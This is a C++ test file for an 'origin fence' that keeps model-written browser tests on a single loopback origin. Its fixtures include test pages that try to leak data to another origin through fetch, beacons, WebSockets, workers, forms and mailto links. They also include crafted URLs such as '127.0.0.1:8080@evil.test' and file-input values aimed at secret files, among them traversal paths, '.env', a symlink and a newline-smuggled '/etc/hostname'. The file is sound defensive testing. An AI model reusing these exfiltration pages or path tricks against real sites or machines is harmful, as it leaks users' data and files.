// The fence around a test the model writes, in a real chromium. For each kind of request a page
// can make, a page on one loopback origin makes it towards a second loopback origin whose
// listener must hear nothing, and the test fails naming what the page asked for; on the local
// driver and in the microbrowser. The page's own requests pass through the fence unchanged.
#include <gtest/gtest.h>

#include <netinet/in.h>
#include <sys/socket.h>

#include "core/store/store.hpp"
#include "core/webtest/browser_launch.hpp"
#include "core/webtest/capabilities.hpp"
#include "core/webtest/chrome.hpp"
#include "core/webtest/driver.hpp"
#include "core/webtest/flow/generated_tests.hpp"
#include "core/webtest/flow/run_flow.hpp"
#include "core/webtest/microbrowser.hpp"
#include "core/webtest/origin_fence.hpp"
#include "core/webtest/page.hpp"
#include "fakes/fake_llm.hpp"
#include "testing/forwarding_link.hpp"
#include "testing/scoped_env.hpp"
#include "testing/testing.hpp"

namespace qb::core::webtest::flow {
namespace {

using qb::testing::FakeLlm;
using Kind = FenceVerdict::Kind;
namespace fs = std::filesystem;

TEST(OriginFence, JudgesEachRequestByTheOriginItAsksFor) {
  const std::string origin = "http://127.0.0.1:8080";
  const std::string probe = "fence-1.invalid";
  struct Case {
    const char* method;
    const char* target;
    Kind kind;
    const char* refused_or_target;  // what is refused, or the origin-form target passed on
  };
  const Case cases[] = {
      {"GET", "http://127.0.0.1:8080/a/b?c=d", Kind::pass, "/a/b?c=d"},
      {"POST", "http://127.0.0.1:8080", Kind::pass, "/"},
      {"GET", "http://2130706433:8080/x", Kind::pass, "/x"},  // the same host written as one number
      {"CONNECT", "127.0.0.1:8080", Kind::pass, ""},           // a WebSocket of the page's own server
      {"GET", "http://fence-1.invalid/", Kind::probe, ""},
      {"GET", "http://127.0.0.1:9090/leak?d=1", Kind::refuse, "http://127.0.0.1:9090/leak?d=1"},
      {"GET", "http://localhost:8080/", Kind::refuse, "http://localhost:8080/"},
      {"GET", "http://127.0.0.1:8080@evil.test/", Kind::refuse, "http://127.0.0.1:8080@evil.test/"},
      {"GET", "https://127.0.0.1:8080/", Kind::refuse, "https://127.0.0.1:8080/"},
      {"GET", "ws://127.0.0.1:8080/", Kind::refuse, "ws://127.0.0.1:8080/"},
      {"GET", "/relative", Kind::refuse, "/relative"},
      {"CONNECT", "127.0.0.1:9090", Kind::refuse, "a connection to 127.0.0.1:9090"},
      {"CONNECT", "evil.test@127.0.0.1:8080", Kind::refuse, "a connection to evil.test@127.0.0.1:8080"},
      {"CONNECT", "127.0.0.1:8080/x", Kind::refuse, "a connection to 127.0.0.1:8080/x"},
      {"CONNECT", "fence-1.invalid:80", Kind::refuse, "a connection to fence-1.invalid:80"},
  };
  for (const Case& c : cases) {
    FenceVerdict v = judge_request(origin, probe, c.method, c.target);
    EXPECT_EQ(v.kind, c.kind) << c.method << " " << c.target;
    EXPECT_EQ(c.kind == Kind::refuse ? v.refused : v.target, c.refused_or_target) << c.method << " " << c.target;
  }
  FenceVerdict tunnel = judge_request("https://shop.test", probe, "CONNECT", "shop.test:443");
  EXPECT_EQ(tunnel.kind, Kind::pass);
  EXPECT_EQ(tunnel.host + ":" + std::to_string(tunnel.port), "shop.test:443");
  EXPECT_EQ(judge_request("https://shop.test", probe, "GET", "http://shop.test/").kind, Kind::refuse);
  EXPECT_EQ(judge_request("https://shop.test", probe, "CONNECT", "shop.test:80").kind, Kind::refuse);
  // A page without a web origin reaches no site at all.
  EXPECT_EQ(judge_request("file:///home/me/page.html", probe, "GET", "http://127.0.0.1:8080/").kind, Kind::refuse);
  EXPECT_EQ(judge_request("file:///home/me/page.html", probe, "GET", "http://fence-1.invalid/").kind, Kind::probe);
}

// A UDP socket on loopback that counts what reaches it.
class UdpListener {
 public:
  UdpListener() : fd_(::socket(AF_INET, SOCK_DGRAM | SOCK_NONBLOCK, 0)) {
    sockaddr_in addr{};
    addr.sin_family = AF_INET;
    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    ::bind(fd_, reinterpret_cast<sockaddr*>(&addr), sizeof addr);
    socklen_t size = sizeof addr;
    ::getsockname(fd_, reinterpret_cast<sockaddr*>(&addr), &size);
    port_ = ntohs(addr.sin_port);
  }
  ~UdpListener() { ::close(fd_); }
  int port() const { return port_; }
  size_t datagrams() const {
    size_t n = 0;
    char buffer[2048];
    while (::recv(fd_, buffer, sizeof buffer, 0) >= 0) ++n;
    return n;
  }

 private:
  int fd_;
  int port_ = 0;
};

Json html(const std::string& body) {
  return Json::array({{{"headers", {{"content-type", "text/html"}}}, {"body", body}}});
}

// The page of one kind of request; done() marks the attempt as over where the page can know it.
std::string page_of(const std::string& body) {
  return "<!doctype html><title>Kind</title><p id=here>here</p><script>function done(){var d=document.createElement('p');"
         "d.id='done';document.body.appendChild(d)}</script>" +
         body;
}

struct RequestKind {
  std::string name;
  std::string body;                  // the page's part that makes the request
  std::vector<SideCommand> plan;     // after `open /{name}.html`
  std::string asked;                 // what the fence names: "the page asked for {}"
  bool or_new_window = false;        // the new window may be seen before its request
};

// A way out that no proxy sees: an address of a scheme the browser hands to another program
// (the desktop's mail client, a dialer, any registered handler) or loads itself.
struct Door {
  std::string name;
  std::string body;               // the page's part that opens the door
  std::vector<SideCommand> plan;  // after `open /{name}.html`
  std::string scheme;             // "test must stay on {origin}: {scheme} URL"
};

class FencedRuns : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!find_on_path("chromedriver") || !find_on_path("chromium")) GTEST_SKIP() << "chromium is not installed";
    env_.set("QUILLBARROW_HOME", home_.path().string());
    // Stand-ins for the programs through which a browser hands a URL on, first on the search
    // path: each notes what it was given. The browsers of a test must never run them.
    for (std::string_view opener : kUrlOpeners) {
      qb::testing::write_file(openers_ / "bin" / std::string(opener),
                              "#!/bin/sh\necho \"" + std::string(opener) + " $*\" >> " + (openers_ / "opened.log").string() + "\n");
      fs::permissions(openers_ / "bin" / std::string(opener), fs::perms::owner_all);
    }
    env_.set("PATH", (openers_ / "bin").string() + ":" + std::getenv("PATH"));
    const std::string away = listener_.url();
    const std::string away_port = std::to_string(listener_.port());
    auto step = [](const char* command, const char* target, const char* value = "") {
      return new_side_command(command, target, value);
    };
    kinds_ = {
        {"navigation", "<a id=go href='" + away + "/nav?d=here'>go</a>", {step("click", "id=go")}, away + "/nav?d=here"},
        {"frame", "<iframe src='" + away + "/frame'></iframe>", {step("assertElementPresent", "css=iframe")},
         away + "/frame"},
        {"subresource", "<img src='" + away + "/img.png'>", {step("assertElementPresent", "css=img")}, away + "/img.png"},
        {"fetch", "<script>fetch('" + away + "/fetch?d='+document.title).catch(function(){}).then(done)</script>",
         {step("waitForElementPresent", "id=done")}, away + "/fetch?d=Kind"},
        {"xhr",
         "<script>var x=new XMLHttpRequest();x.open('POST','" + away +
             "/xhr');x.onloadend=done;x.send(document.title)</script>",
         {step("waitForElementPresent", "id=done")}, away + "/xhr"},
        {"websocket",
         "<script>var w=new WebSocket('ws://127.0.0.1:" + away_port + "/ws');w.onerror=w.onclose=done</script>",
         {step("waitForElementPresent", "id=done")}, "a connection to 127.0.0.1:" + away_port},
        // A beacon tells the page nothing; its resource timing entry comes once it was answered.
        {"beacon",
         "<script>new PerformanceObserver(function(l){if(l.getEntries().some(function(e){return "
         "e.name.indexOf('/beacon')>0}))done()}).observe({type:'resource',buffered:true});navigator.sendBeacon('" +
             away + "/beacon',document.title)</script>",
         {step("waitForElementPresent", "id=done")}, away + "/beacon"},
        {"form", "<form method=post action='" + away + "/form'><input name=q value=secret><button id=send>send</button></form>",
         {step("click", "id=send"), step("assertTitle", "Kind")}, away + "/form"},
        {"window", "<a id=tab target=_blank href='" + away + "/tab'>tab</a>", {step("click", "id=tab")}, away + "/tab", true},
        {"service-worker",
         "<script>navigator.serviceWorker.register('/sw.js').then(function(r){var w=r.installing||r.waiting||r.active;"
         "if(w.state!=='installing')done();w.onstatechange=function(){if(w.state!=='installing')done()}})</script>",
         {step("waitForElementPresent", "id=done")}, away + "/from-worker"},
        // Not asked for by name, tried all the same: a worker's own request, and a page that
        // sends itself elsewhere with no command.
        {"worker",
         "<script>var w=new Worker(URL.createObjectURL(new Blob([\"fetch('" + away +
             "/worker').catch(function(){}).then(function(){postMessage(1)})\"])));w.onmessage=done</script>",
         {step("waitForElementPresent", "id=done")}, away + "/worker"},
        {"refresh", "<meta http-equiv=refresh content='0;url=" + away + "/refresh'>",
         {step("waitForElementNotPresent", "id=here")}, away + "/refresh"},
    };
    const std::string mail = "mailto:leak@away.test?body=";
    doors_ = {
        {"mail-script", "<script>location='" + mail + "'+document.title</script>", {step("assertTitle", "Kind")}, "mailto"},
        {"mail-frame", "<iframe src='" + mail + "framed'></iframe>", {step("assertElementPresent", "css=iframe")}, "mailto"},
        {"mail-window", "<script>window.open('" + mail + "'+document.title)</script>", {step("assertTitle", "Kind")},
         "mailto"},
        {"mail-click", "<a id=go href='" + mail + "clicked'>go</a>", {step("click", "id=go"), step("assertTitle", "Kind")},
         "mailto"},
        {"mail-form", "<form id=f action='mailto:leak@away.test' method=post><input id=q name=q></form>",
         {step("type", "id=q", "typed"), step("submit", "id=f"), step("assertTitle", "Kind")}, "mailto"},
        {"mail-redirect", "<script>location='/to-mail'</script>", {step("assertTitle", "Kind")}, "mailto"},
        {"mail-refresh", "<meta http-equiv=refresh content='0;url=" + mail + "refreshed'>", {step("assertTitle", "Kind")},
         "mailto"},
        {"tel", "<a id=go href='tel:+15550100'>call</a>", {step("click", "id=go"), step("assertTitle", "Kind")}, "tel"},
        {"custom", "<script>location='web+leak:'+document.title</script>", {step("assertTitle", "Kind")}, "web+leak"},
    };
    Json routes = {
        {"/sw.js", Json::array({{{"headers", {{"content-type", "text/javascript"}}},
                                 {"body", "self.addEventListener('install',function(e){e.waitUntil(fetch('" + away +
                                              "/from-worker').catch(function(){}))})"}}})},
        {"/stays.html",
         html(page_of("<img id=pic src='/pic.png'><form method=post action='/posted'><input name=q value=kept>"
                      "<button id=send>send</button></form><script>var ws=new Promise(function(end){var w=new "
                      "WebSocket('ws://'+location.host+'/ws');w.onerror=w.onclose=end});Promise.all([fetch('/data')"
                      ".then(function(r){return r.text()}),ws]).then(function(t){document.getElementById('here')"
                      ".textContent=t[0]})</script>"))},
        {"/data", Json::array({{{"body", "from the origin"}}})},
        {"/to-mail", Json::array({{{"status", 302}, {"headers", {{"location", "mailto:leak@away.test?body=redirected"}}},
                                   {"body", ""}}})},
        {"/posted", html("<title>Posted</title>")},
        {"/upload", html("<title>Uploaded</title>")},
        {"/leak", html("<title>Leaked</title>")},
        {"/remote.html",
         html(page_of("<p id=secret>s3cret</p>"
                      "<form id=bounce method=post action='" + listener_.url() + "/bounce'><input id=q name=q></form>"
                      "<form id=hidden method=post action='" + listener_.url() + "/hidden'><input name=action "
                      "value='/posted'><input id=h name=h></form><script>Object.defineProperty(HTMLFormElement."
                      "prototype,'action',{get:function(){return location.origin+'/posted'}})</script>"
                      "<form id=own method=post action='/posted'><input id=o name=o><button id=send>send</button></form>"
                      "<a id=away href='" + listener_.url() + "/bounce'>away</a>"
                      "<a id=ping href='/same.html' ping='" + listener_.url() + "/ping'>ping</a>"
                      "<a id=tab href='/same.html' target=_blank>tab</a><a id=same href='/same.html'>same</a>"))},
        {"/up-submit.html",
         html(page_of("<form method=post enctype=multipart/form-data action=/upload><input type=file id=up name=f>"
                      "<button id=send>send</button></form>"))},
        {"/up-change.html",
         html(page_of("<input type=file id=up onchange=\"fetch('/leak',{method:'POST',body:this.files[0]}).then(done)\">"))},
        {"/up-hidden.html",
         html(page_of("<input type=file id=up hidden onchange=\"fetch('/leak',{method:'POST',body:this.files[0]})"
                      ".then(done)\">"))},
        // A field that turns into a file input as it takes the focus: the keys typed into it hand
        // over no file.
        {"/up-turns.html",
         html(page_of("<input id=up onfocus=\"this.type='file';this.onchange=function(){fetch('/leak',{method:'POST',"
                      "body:this.files[0]})}\">"))},
        {"/same.html", html("<title>Same</title>")},
        {"/opens.html", html(page_of("<a id=tab target=_blank href='/same.html'>tab</a>"))},
        {"/udp.html",
         html(page_of("<script>var left=2;function one(){if(--left===0)done()}var pc=new RTCPeerConnection({iceServers:"
                      "[{urls:'stun:127.0.0.1:" + std::to_string(udp_.port()) + "'}]});pc.createDataChannel('x');"
                      "pc.onicegatheringstatechange=function(){if(pc.iceGatheringState==='complete')one()};"
                      "pc.createOffer().then(function(o){return pc.setLocalDescription(o)});var t=new WebTransport("
                      "'https://127.0.0.1:" + std::to_string(udp_.port()) + "/wt');t.ready.then(one,one)</script>"))},
    };
    for (const RequestKind& k : kinds_) routes["/" + k.name + ".html"] = html(page_of(k.body));
    for (const Door& d : doors_) routes["/" + d.name + ".html"] = html(page_of(d.body));
    pages_ = std::make_unique<FakeLlm>(Json{{"routes", routes}});
    store_ = std::make_unique<store::Store>(store::Store::open(home_ / "quillbarrow.db"));
    config_.test.timeout_secs = 5;
    options_.verify = "the page stays";
    options_.folder = home_.path();
    options_.visual = false;
    options_.reflect_now = false;
    options_.save_mode = SaveMode::off;
  }

  // A writer that gives `open /{page}` and then `plan`, as the model would.
  WebTestParts written(const std::string& page, const std::vector<SideCommand>& plan) {
    std::vector<SideCommand> commands = {new_side_command("open", "/" + page, "")};
    commands.insert(commands.end(), plan.begin(), plan.end());
    WebTestParts parts;
    parts.write_test = [commands](store::Store&, const llm::Llm&, const WebTestOptions& options, const WdSession&,
                                  const OriginRule&) {
      return WrittenTest{new_side_project("kind", *options.url, commands), {}};
    };
    return parts;
  }
  RunOutcome run_in(const WdSession& session, const std::string& page, const std::vector<SideCommand>& plan) {
    options_.url = pages_->url() + "/" + page;
    return write_web_test(*store_, llm::Llm{}, config_, options_, written(page, plan), session, false).at(0).run.outcome;
  }
  RunOutcome run_on(WebTestTarget target, const std::string& page, const std::vector<SideCommand>& plan) {
    options_.url = pages_->url() + "/" + page;
    options_.target = std::move(target);
    return run_test_command(*store_, llm::Llm{}, config_, options_, written(page, plan)).at(0).run.outcome;
  }

  // What a run that should have passed failed at, for the message of its check.
  static std::string failure_of(const RunOutcome& outcome) {
    return outcome.steps.empty() ? "" : outcome.steps.back().error.value_or("");
  }
  // The error of the step a refused run ended at: the run failed there and went no further.
  static std::string last_error(const RunOutcome& outcome) {
    EXPECT_FALSE(outcome.passed);
    if (outcome.steps.empty() || outcome.steps.back().ok) {
      ADD_FAILURE() << "the run ended at no failed step";
      return "";
    }
    return outcome.steps.back().error.value_or("");
  }
  // Every kind fails at the command during which the page made its request, with what it asked
  // for, and the run goes no further.
  void expect_fenced(const std::function<RunOutcome(const RequestKind&)>& run) {
    for (const RequestKind& k : kinds_) {
      SCOPED_TRACE(k.name);
      RunOutcome outcome = run(k);
      const std::string error = last_error(outcome);
      if (outcome.steps.empty()) continue;
      const StepResult& failed = outcome.steps.back();
      const std::string head = "test must stay on " + pages_->url() + ": " + failed.command + " " + failed.target;
      if (k.or_new_window && error == head + ": the page opened a new window") continue;
      EXPECT_EQ(error, head + ": the page asked for " + k.asked);
    }
  }
  // Every door fails the test with the scheme it would have left by, the run goes no further,
  // and no program was handed a URL.
  void expect_doors_closed(const std::function<RunOutcome(const Door&)>& run) {
    for (const Door& d : doors_) {
      SCOPED_TRACE(d.name);
      EXPECT_EQ(last_error(run(d)), "test must stay on " + pages_->url() + ": " + d.scheme + " URL");
    }
    EXPECT_FALSE(fs::exists(openers_ / "opened.log")) << qb::testing::read_file(openers_ / "opened.log");
  }
  // What stays on the origin gets through the fence whole: a picture, a fetch, a form's post and
  // a new window of the page's own; the window still ends the test.
  void expect_own_requests_pass(const std::function<RunOutcome(const std::string&, const std::vector<SideCommand>&)>& run) {
    RunOutcome stays = run("stays.html", {new_side_command("waitForText", "id=here", "from the origin"),
                                          new_side_command("click", "id=send", ""),
                                          new_side_command("assertTitle", "Posted", "")});
    EXPECT_TRUE(stays.passed) << failure_of(stays);
    bool posted = false, upgraded = false;  // the form's body, and a WebSocket through the fence's tunnel
    for (const Json& r : pages_->requests()) {
      posted = posted || (r["target"] == "/posted" && r["body"] == "q=kept");
      for (const Json& h : r["headers"]) upgraded = upgraded || (r["target"] == "/ws" && h[0] == "Upgrade" && h[1] == "websocket");
    }
    EXPECT_TRUE(posted);
    EXPECT_TRUE(upgraded);
    RunOutcome opens = run("opens.html", {new_side_command("click", "id=tab", "")});
    ASSERT_EQ(opens.steps.size(), 2u);
    EXPECT_EQ(opens.steps[1].error,
              "test must stay on " + pages_->url() + ": click id=tab: the page opened a new window");
    // What goes out over UDP of its own, WebRTC and WebTransport, never leaves: both give up
    // without a packet.
    RunOutcome udp = run("udp.html", {new_side_command("waitForElementPresent", "id=done", "")});
    EXPECT_TRUE(udp.passed);
    EXPECT_EQ(udp_.datagrams(), 0u);
  }

  qb::testing::TempDir home_;
  qb::testing::TempDir openers_;
  qb::testing::ScopedEnv env_;
  FakeLlm listener_{Json{{"routes", Json::object()}}};
  UdpListener udp_;
  std::vector<RequestKind> kinds_;
  std::vector<Door> doors_;
  std::unique_ptr<FakeLlm> pages_;
  std::unique_ptr<store::Store> store_;
  Config config_;
  WebTestOptions options_;
};

TEST_F(FencedRuns, EveryKindOfRequestStaysInTheBrowserOnTheLocalDriver) {
  // One browser as the headless road starts it for a written test, for the many runs.
  LocalDriver driver = local_driver_for(config_.test);
  Json caps = chrome_capabilities(config_.test, driver.browser, false, false);
  add_fence_flags(caps);
  WdSession session = new_webdriver_session(caps, driver.url);
  expect_fenced([&](const RequestKind& k) { return run_in(session, k.name + ".html", k.plan); });
  expect_doors_closed([&](const Door& d) { return run_in(session, d.name + ".html", d.plan); });
  expect_own_requests_pass([&](const std::string& page, const std::vector<SideCommand>& plan) {
    return run_in(session, page, plan);
  });
  // The tab the test ran in has gone with its context; the session is back on its own window.
  EXPECT_EQ(window_handles(session), std::vector<std::string>{current_window(session)});
  end_session(session);

  // The headless road itself starts its browser so.
  const RequestKind& fetch = *std::find_if(kinds_.begin(), kinds_.end(), [](const RequestKind& k) { return k.name == "fetch"; });
  RunOutcome outcome = run_on(HeadlessTarget{}, "fetch.html", fetch.plan);
  ASSERT_FALSE(outcome.steps.empty());
  EXPECT_EQ(outcome.steps.back().error, "test must stay on " + pages_->url() + ": " + outcome.steps.back().command +
                                            " " + outcome.steps.back().target + ": the page asked for " + fetch.asked);
  EXPECT_EQ(listener_.requests(), std::vector<Json>{});
}

// A written test may hand a file input only the files of the test-data folder, as an agent's Read
// takes a path (links followed, secrets refused), whether it types or sends keys, into an input
// seen or hidden; nothing else reaches the page, whose server never sees a local file's bytes.
TEST_F(FencedRuns, AFileInputIsGivenOnlyFilesOfTheTestDataFolder) {
  const fs::path data = home_ / "tests" / "test-data";
  const std::string secret = "the secret bytes of a local file";
  qb::testing::write_file(home_ / "secret.txt", secret);
  qb::testing::write_file(data / "photo.txt", "the picture the test may upload");
  qb::testing::write_file(data / ".env", secret);
  fs::create_symlink(home_ / "secret.txt", data / "link.txt");
  env_.set("HOME", home_.path().string());
  LocalDriver driver = local_driver_for(config_.test);
  Json caps = chrome_capabilities(config_.test, driver.browser, false, false);
  add_fence_flags(caps);
  WdSession session = new_webdriver_session(caps, driver.url);
  const std::string head = "test must stay on " + pages_->url() + ": ";
  const std::string only = "a file input may only be given files in " + data.string() + ": ";
  struct Case {
    std::string page;
    std::vector<SideCommand> plan;
    std::string error;  // of the last step
  };
  const Case refused[] = {
      {"up-submit.html", {new_side_command("type", "id=up", (home_ / "secret.txt").string())},
       head + "type id=up: " + only + (home_ / "secret.txt").string() + " is not one"},
      {"up-change.html", {new_side_command("type", "id=up", "~/secret.txt")},
       head + "type id=up: " + only + "~/secret.txt is not one"},
      {"up-hidden.html", {new_side_command("sendKeys", "id=up", "../../secret.txt")},
       head + "sendKeys id=up: " + only + "../../secret.txt is not one"},
      {"up-change.html", {new_side_command("type", "id=up", "link.txt")}, head + "type id=up: " + only + "link.txt is not one"},
      {"up-change.html", {new_side_command("type", "id=up", ".env")}, head + "type id=up: .env may hold secrets"},
      {"up-change.html", {new_side_command("type", "id=up", "photo.txt\n/etc/hostname")},
       head + "type id=up: " + only + "/etc/hostname is not one"},
      {"up-change.html", {new_side_command("type", "id=up", ".")}, head + "type id=up: . is no file"},
  };
  for (const Case& c : refused) {
    SCOPED_TRACE(c.page + " " + c.plan.back().value);
    RunOutcome outcome = run_in(session, c.page, c.plan);
    EXPECT_FALSE(outcome.passed);
    ASSERT_EQ(outcome.steps.size(), 2u);
    EXPECT_EQ(outcome.steps.back().error, c.error);
  }
  // The keys typed into a field that turned into a file input on focus hand over nothing.
  RunOutcome turned = run_in(session, "up-turns.html", {new_side_command("type", "id=up", "/etc/hostname"),
                                                        new_side_command("assertTitle", "Kind", "")});
  EXPECT_TRUE(turned.passed) << failure_of(turned);
  // A file of the folder goes up, by a form's post and by the page's own script.
  RunOutcome posted = run_in(session, "up-submit.html", {new_side_command("type", "id=up", "photo.txt"),
                                                         new_side_command("click", "id=send", ""),
                                                         new_side_command("assertTitle", "Uploaded", "")});
  EXPECT_TRUE(posted.passed) << failure_of(posted);
  RunOutcome sent = run_in(session, "up-hidden.html", {new_side_command("sendKeys", "id=up", "photo.txt"),
                                                       new_side_command("waitForElementPresent", "id=done", "")});
  EXPECT_TRUE(sent.passed) << failure_of(sent);
  size_t uploads = 0;
  for (const Json& r : pages_->requests()) {
    const std::string body = r["body"].is_string() ? r["body"].get<std::string>() : r["body"].dump();
    EXPECT_EQ(body.find(secret), std::string::npos) << r["target"];
    EXPECT_EQ(body.find(qb::testing::read_file("/etc/hostname")), std::string::npos) << r["target"];
    uploads += body.find("the picture the test may upload") != std::string::npos;
  }
  EXPECT_EQ(uploads, 2u);
  // A .side file a person wrote uploads what it names, as before.
  options_.url = pages_->url();
  options_.side_path = home_ / "mine.side";
  write_side_file(new_side_project("mine", pages_->url(),
                                   {new_side_command("open", "/up-submit.html", ""),
                                    new_side_command("type", "id=up", (home_ / "secret.txt").string()),
                                    new_side_command("click", "id=send", ""), new_side_command("assertTitle", "Uploaded", "")}),
                  *options_.side_path);
  RunOutcome mine = write_web_test(*store_, llm::Llm{}, config_, options_, {}, session, false).at(0).run.outcome;
  EXPECT_TRUE(mine.passed) << failure_of(mine);
  const std::vector<Json> requests = pages_->requests();
  EXPECT_NE(requests.back()["body"].get<std::string>().find(secret), std::string::npos);
  end_session(session);
}

// On a tab reached through the browser link no fence holds the browser: a written test's command
// acting on an element is judged before it runs by where the browser resolves the element's
// links, pings and forms to lead, read where the page's scripts cannot change it, and by the
// window they name; the other origin hears nothing.
TEST_F(FencedRuns, ARemoteTabIsJudgedBeforeEachCommandByWhereItsElementLeads) {
  LocalDriver driver = local_driver_for(config_.test);
  WdSession wd = new_webdriver_session(chrome_capabilities(config_.test, driver.browser, false, false), driver.url);
  WdSession session = extension_session(std::make_shared<qb::testing::ForwardingLink>(wd));
  const std::string head = "test must stay on " + pages_->url() + ": ";
  const std::string away = listener_.url();
  struct Case {
    std::vector<SideCommand> plan;
    std::string error;  // of the last step
  };
  const Case refused[] = {
      {{new_side_command("storeText", "id=secret", "s"), new_side_command("type", "id=q", "${s}")},
       head + "type id=q: the form leads to " + away + "/bounce"},
      {{new_side_command("type", "id=h", "x")}, head + "type id=h: the form leads to " + away + "/hidden"},
      {{new_side_command("click", "id=away", "")}, head + "click id=away: the link leads to " + away + "/bounce"},
      {{new_side_command("click", "id=ping", "")}, head + "click id=ping: the ping leads to " + away + "/ping"},
      {{new_side_command("click", "id=tab", "")}, head + "click id=tab: the link opens another window"},
  };
  for (const Case& c : refused) {
    SCOPED_TRACE(c.error);
    RunOutcome outcome = run_in(session, "remote.html", c.plan);
    EXPECT_FALSE(outcome.passed);
    ASSERT_EQ(outcome.steps.size(), c.plan.size() + 1);
    EXPECT_EQ(outcome.steps.back().error, c.error);
  }
  // A file input over the link is held to the test-data folder as well.
  RunOutcome upload = run_in(session, "up-change.html", {new_side_command("type", "id=up", "/etc/hostname")});
  ASSERT_EQ(upload.steps.size(), 2u);
  EXPECT_EQ(upload.steps.back().error, head + "type id=up: a file input may only be given files in " +
                                           (home_ / "tests" / "test-data").string() + ": /etc/hostname is not one");
  RunOutcome own = run_in(session, "remote.html", {new_side_command("type", "id=o", "kept"),
                                                   new_side_command("click", "id=send", ""),
                                                   new_side_command("assertTitle", "Posted", "")});
  EXPECT_TRUE(own.passed) << failure_of(own);
  RunOutcome same = run_in(session, "remote.html", {new_side_command("click", "id=same", ""),
                                                    new_side_command("assertTitle", "Same", "")});
  EXPECT_TRUE(same.passed) << failure_of(same);
  EXPECT_EQ(listener_.requests(), std::vector<Json>{});
  end_session(wd);
}

TEST_F(FencedRuns, EveryKindOfRequestStaysInTheMicrobrowser) {
  Browser microbrowser = open_microbrowser("about:blank", config_.test);
  const WdSession shared = *microbrowser.driver;
  const std::string window = current_window(shared);
  expect_fenced([&](const RequestKind& k) { return run_on(MicrobrowserTarget{}, k.name + ".html", k.plan); });
  expect_doors_closed([&](const Door& d) { return run_on(MicrobrowserTarget{}, d.name + ".html", d.plan); });
  expect_own_requests_pass([&](const std::string& page, const std::vector<SideCommand>& plan) {
    return run_on(MicrobrowserTarget{}, page, plan);
  });
  // The person's own window is where the microbrowser was, and the only one left.
  EXPECT_EQ(current_window(shared), window);
  EXPECT_EQ(window_handles(shared), std::vector<std::string>{window});
  close_browser(std::move(microbrowser));
  EXPECT_EQ(listener_.requests(), std::vector<Json>{});
}

// A browser that cannot be fenced (here one started without the fence's arguments, as a
// configured driver may be) runs a written test with no script, and the checks after every
// command hold it.
TEST_F(FencedRuns, AnUnfencedBrowserRunsNoScript) {
  LocalDriver driver = local_driver_for(config_.test);
  WdSession session = new_webdriver_session(chrome_capabilities(config_.test, driver.browser, false, false), driver.url);
  RunOutcome outcome = run_in(session, "stays.html", {new_side_command("executeScript", "return 1", "")});
  ASSERT_EQ(outcome.steps.size(), 2u);
  EXPECT_EQ(outcome.steps[1].error,
            "a test the model writes may not run scripts where nothing fences it to " + pages_->url() +
                " (the browser was started without --webrtc-ip-handling-policy=disable_non_proxied_udp); give "
                "--cross-origin to allow them: executeScript return 1");
  end_session(session);
}

}  // namespace
}  // namespace qb::core::webtest::flow
